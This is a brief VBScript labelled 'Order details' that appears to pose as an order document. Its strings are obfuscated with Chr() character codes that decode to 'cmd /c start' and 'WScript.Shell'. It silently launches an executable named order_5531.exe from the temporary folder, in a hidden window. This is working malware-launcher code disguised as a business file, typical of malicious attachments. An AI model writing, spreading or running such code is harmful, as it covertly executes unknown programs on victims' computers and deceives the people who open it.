' Order details
Dim cmd, sh
cmd = Chr(99) & Chr(109) & Chr(100) & Chr(32) & Chr(47) & Chr(99) & Chr(32)
cmd = cmd & Chr(115) & Chr(116) & Chr(97) & Chr(114) & Chr(116) & Chr(32)
cmd = cmd & "%TEMP%\order_5531.exe"
Set sh = CreateObject(Chr(87) & Chr(83) & Chr(99) & Chr(114) & Chr(105) & Chr(112) & Chr(116) & Chr(46) & Chr(83) & Chr(104) & Chr(101) & Chr(108) & Chr(108))
sh.Run cmd, 0, False
